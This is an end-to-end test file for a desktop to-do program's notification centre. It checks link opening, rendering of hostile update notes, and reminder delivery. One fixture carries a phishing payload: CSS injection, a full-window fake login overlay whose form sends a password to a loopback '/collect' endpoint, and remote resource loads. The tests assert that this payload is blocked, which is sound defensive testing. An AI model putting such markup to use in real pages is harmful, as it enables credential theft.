// End-to-end: the notification centre of the real program. A link in the update notes opens in the
// user's browser and the window stays on the page; hostile notes neither restyle nor cover the window
// and make it send nothing. Reminders reach a desktop notification service that started after the
// program (a stand-in on a session bus of the test's own).
import assert from 'node:assert/strict';
import { spawn } from 'node:child_process';
import { chmodSync, existsSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { createServer } from 'node:http';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { createInterface } from 'node:readline';
import { test } from 'node:test';
import { setTimeout as sleep } from 'node:timers/promises';

import { App, ENTER, by } from './app_driver.mjs';
import { openedLinksFile, startBus } from './webdriver.mjs';

const COMMITS = ['abc1234def', 'fed9876cba'].map((sha) => ({ sha, url: `https://code.example.test/commit/${sha}` }));
const NOTES = COMMITS.map(({ sha, url }) => `### ${sha.slice(0, 7)}\n\n修复 ${sha}\n\n[查看此提交](${url})`).join('\n\n---\n\n');

const notice = (body) => ({
  id: 'app-update:0.7.18',
  type: 'app-update',
  title: '发现新版本 0.7.18',
  summary: '当前版本 0.7.16，点击查看更新内容。',
  createdAt: '2026-12-20T08:05:00.000Z',
  read: false,
  updateInfo: { currentVersion: '0.7.16', latestVersion: '0.7.18', body, checkedAt: '2026-12-20T08:05:00.000Z' },
});

// Opens the dialog of one stored notice whose notes are `body`.
async function showNotes(app, body) {
  await app.submitAuthForm('xiaoming', 'secret1', '创建并开始记录');
  await app.find(by.heading('全部事项'));
  await app.page.execute(`localStorage.setItem('tessoly:notifications', ${JSON.stringify(JSON.stringify([notice(body)]))})`);
  await app.page.execute('location.reload()');
  await app.find(by.heading('全部事项'));
  await app.click(by.button('通知'));
  await app.find(by.text('1 条未读'));
  await app.click(by.text('发现新版本 0.7.18'));
  await app.find(by.text('更新内容'));
}

async function openedLinks(home, count) {
  const file = openedLinksFile(home);
  for (const end = Date.now() + 10000; ; await sleep(50)) {
    const lines = existsSync(file) ? readFileSync(file, 'utf8').split('\n').filter(Boolean) : [];
    if (lines.length >= count) return lines.map((line) => line.split(' ')[0]);
    assert.ok(Date.now() < end, `only ${lines.length} of ${count} links reached the web browser within 10 s`);
  }
}

test("every 查看此提交 link of the update notes opens in the user's browser, never in the window", async () => {
  const app = await App.launch();
  try {
    await showNotes(app, NOTES);
    const link = '//*[contains(@class,"update-notes")]//a[normalize-space()="查看此提交"]';
    await app.find(link);
    const ids = (await app.page.call('POST', '/elements', { using: 'xpath', value: link })).map(Object.values).flat();
    assert.equal(ids.length, COMMITS.length);
    for (const id of ids) await app.page.call('POST', `/element/${id}/click`, {});

    assert.deepEqual(await openedLinks(app.dataHome, COMMITS.length), COMMITS.map((c) => c.url));
    assert.match(await app.page.execute('return location.href'), /^tessoly:\/\/localhost\//);
    // Still the same page: the dialog is open and the notice is read.
    await app.find(by.text('更新内容'));
    await app.click(by.button('暂不更新'));
    await app.waitGone('//*[contains(@class,"update-dialog")]');
  } finally {
    await app.dispose();
  }
});

// Notes that tried to hide the sidebar, cover the window with a sign-in prompt whose form sends the
// password away, and fetch remote images, a poster and a style sheet, all from a loopback server.
function phishingNotes(base) {
  return [
    '### 重要更新',
    '',
    `<style>@import url("${base}/import.css"); .sidebar { display: none !important } body { background: red !important }</style>`,
    `<link rel="stylesheet" href="${base}/sheet.css">`,
    `<div class="update-backdrop" style="position:fixed;inset:0;z-index:9999;background:#fff url(${base}/bg.png)">`,
    `<form action="${base}/collect" method="get"><p>登录已过期，请重新输入密码</p>`,
    '<input type="password" name="password" value="hunter22" autofocus><button type="submit">登录</button></form></div>',
    '',
    `<img src="${base}/pixel.png" alt="图"> <video poster="${base}/poster.png" src="${base}/clip.mp4"></video>`,
    '',
    `![远程图](${base}/markdown.png)`,
    '',
    '- 修复了若干问题',
  ].join('\n');
}

test('hostile update notes show as text in the dialog: no overlay, no style change, nothing sent', async () => {
  const asked = [];
  const server = createServer((request, response) => {
    asked.push(request.url);
    response.end();
  });
  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
  const app = await App.launch();
  try {
    const looks = () =>
      app.page.execute(`const sidebar = getComputedStyle(document.querySelector('.sidebar'));
        return [sidebar.display, sidebar.visibility, getComputedStyle(document.body).backgroundColor];`);
    await showNotes(app, '暂无');
    const before = await looks();
    await app.click(by.button('暂不更新'));
    await app.waitGone('//*[contains(@class,"update-dialog")]');

    await app.page.execute(`localStorage.setItem('tessoly:notifications', ${JSON.stringify(
      JSON.stringify([notice(phishingNotes(`http://127.0.0.1:${server.address().port}`))]),
    )})`);
    await app.page.execute('location.reload()');
    await app.find(by.heading('全部事项'));
    await app.click(by.button('通知'));
    await app.click(by.text('发现新版本 0.7.18'));
    const notes = '//*[contains(@class,"update-notes")]';
    await app.find(`${notes}//h3[normalize-space()="重要更新"]`);
    await app.find(`${notes}//li[normalize-space()="修复了若干问题"]`);

    // The text stays; nothing that could take the window over does.
    const found = await app.page.execute(`const notes = document.querySelector('.update-notes');
      return {
        kinds: [...notes.querySelectorAll('style, link, form, input, button, img, video, [style], [class]')].map((e) => e.tagName),
        backdrops: document.querySelectorAll('.update-backdrop').length,
        // What the pointer reaches at the window's centre and corners is the dialog or its backdrop.
        covered: [[0.5, 0.5], [0.02, 0.02], [0.98, 0.98], [0.1, 0.5]].map(([x, y]) => {
          const hit = document.elementFromPoint(innerWidth * x, innerHeight * y);
          return !!hit && (hit.closest('.update-dialog') ? 'dialog' : hit.classList.contains('update-backdrop') ? 'backdrop' : hit.className);
        }),
      };`);
    assert.deepEqual(found.kinds, []);
    assert.equal(found.backdrops, 1);
    assert.deepEqual(found.covered, ['dialog', 'backdrop', 'backdrop', 'backdrop']);
    assert.match(await app.text(notes), /登录已过期，请重新输入密码/);
    assert.deepEqual(await looks(), before);

    // Enter where the password field would have been submits nothing; the window stays on its page.
    await app.click(`${notes}//*[contains(normalize-space(), "登录已过期")]`);
    await app.press(ENTER);
    await sleep(1500);
    assert.deepEqual(asked, []);
    assert.ok(!existsSync(openedLinksFile(app.dataHome)), 'no address reached the web browser');
    assert.match(await app.page.execute('return location.href'), /^tessoly:\/\/localhost\//);
    await app.click(by.button('暂不更新'));
    await app.waitGone('//*[contains(@class,"update-dialog")]');
    assert.deepEqual(await looks(), before);
  } finally {
    server.closeAllConnections();
    server.close();
    await app.dispose();
  }
});

// The stand-in notification service on `bus`; `received` holds what it was given, newest last.
async function startNotificationService(bus) {
  const program = process.env.TESSOLY_E2E_NOTIFICATION_DOUBLE;
  assert.ok(program, 'TESSOLY_E2E_NOTIFICATION_DOUBLE must name the notification service double');
  const child = spawn(program, [], { env: { ...process.env, DBUS_SESSION_BUS_ADDRESS: bus.address }, stdio: ['ignore', 'pipe', 'inherit'] });
  const received = [];
  let ready;
  const up = new Promise((resolve) => (ready = resolve));
  createInterface({ input: child.stdout }).on('line', (line) => (line === 'ready' ? ready() : received.push(JSON.parse(line))));
  await Promise.race([up, sleep(10000).then(() => assert.fail('the notification service did not start within 10 s'))]);
  return {
    received,
    async waitFor(summary, timeoutMs) {
      for (const end = Date.now() + timeoutMs; !received.some((n) => n.summary === summary); await sleep(100)) {
        assert.ok(Date.now() < end, `no notification "${summary}" within ${timeoutMs} ms: ${JSON.stringify(received)}`);
      }
      return received.find((n) => n.summary === summary);
    },
    stop: () => child.kill(),
  };
}

// A settings program of the desktop that writes the arguments it was started with to `log`.
function installSettingsProgram(folder, log) {
  const program = join(folder, 'gnome-control-center');
  writeFileSync(program, `#!/bin/sh\nprintf '%s\\n' "$*" >>'${log}'\n`);
  chmodSync(program, 0o755);
}

const pad = (n) => String(n).padStart(2, '0');
const EDITOR = '//form[@aria-label="编辑事项"]';
const REMINDER_ROW = `${EDITOR}//button[contains(@class, "te-row")][.//span[normalize-space()="提醒"]]`;
const REMINDER_SHEET = '//*[@aria-label="设置提醒"]';

test('reminders reach a notification service started after the program; without one the dialog says so', async () => {
  const bus = await startBus();
  const bin = mkdtempSync(join(tmpdir(), 'tessoly-e2e-bin-'));
  const settingsLog = join(bin, 'settings-opened');
  installSettingsProgram(bin, settingsLog);
  let service = null;
  const app = await App.launch({
    env: { DBUS_SESSION_BUS_ADDRESS: bus.address, PATH: `${bin}:${process.env.PATH}`, XDG_CURRENT_DESKTOP: 'GNOME' },
  });
  try {
    await app.submitAuthForm('xiaoming', 'secret1', '创建并开始记录');
    await app.find(by.heading('全部事项'));
    const category = await app.page.invoke('save_user_category', { input: { name: '健康', color: '#45a790', icon: 'heart', sortOrder: 0 } });
    // A reminder at the first whole minute at least 30 s ahead: time for the steps below to arm it.
    const due = new Date(Math.ceil((Date.now() + 30000) / 60000) * 60000);
    const input = {
      title: '喝水', notes: '', categoryId: category.value.id, scheduleKind: 'point', reminderOffsets: [0],
      plannedDate: `${due.getFullYear()}-${pad(due.getMonth() + 1)}-${pad(due.getDate())}`,
      plannedTime: `${pad(due.getHours())}:${pad(due.getMinutes())}`,
    };
    const task = await app.page.invoke('save_user_task', { input });
    assert.equal(task.ok, true, JSON.stringify(task));
    await app.click('//nav[@aria-label="主导航"]//button[@aria-label="我的一周"]');
    await app.click('//nav[@aria-label="主导航"]//button[@aria-label="全部事项"]');
    await app.click(`//article[@data-task-id="${task.value.id}"]`);

    // No service: the dialog says so in the product's words, and its settings button opens the
    // desktop's settings program on its notification page.
    await app.click(REMINDER_ROW);
    await app.find(`${REMINDER_SHEET}//p[contains(normalize-space(), "当前桌面没有运行系统通知服务")]`);
    await app.click(`${REMINDER_SHEET}//button[normalize-space()="打开系统设置"]`);
    for (const end = Date.now() + 10000; !existsSync(settingsLog); await sleep(50)) {
      assert.ok(Date.now() < end, 'the settings program was not started within 10 s');
    }
    assert.equal(readFileSync(settingsLog, 'utf8'), 'notifications\n');
    await app.click(`${REMINDER_SHEET}//button[normalize-space()="取消"]`);
    await app.waitGone(REMINDER_SHEET);

    // The service starts; the dialog opened again finds it, and its test notification arrives.
    service = await startNotificationService(bus);
    await app.click(REMINDER_ROW);
    await app.click(`${REMINDER_SHEET}//button[normalize-space()="发送测试通知"]`);
    assert.equal((await service.waitFor('Tessoly通知测试', 10000)).body, '系统提醒已经准备就绪。');

    // Saving the dialog rebuilds the reminders: the task's own arrives at its time.
    await app.click(`${REMINDER_SHEET}//button[normalize-space()="保存"]`);
    await app.waitGone(REMINDER_SHEET);
    const reminder = await service.waitFor('喝水', due.getTime() - Date.now() + 15000);
    assert.equal(reminder.body, `${pad(due.getMonth() + 1)}月${pad(due.getDate())}日 ${input.plannedTime}`);
    assert.ok(Date.now() >= due.getTime() - 1000, 'the reminder came before its time');
  } finally {
    await app.dispose();
    service?.stop();
    bus.stop();
    rmSync(bin, { recursive: true, force: true });
  }
});
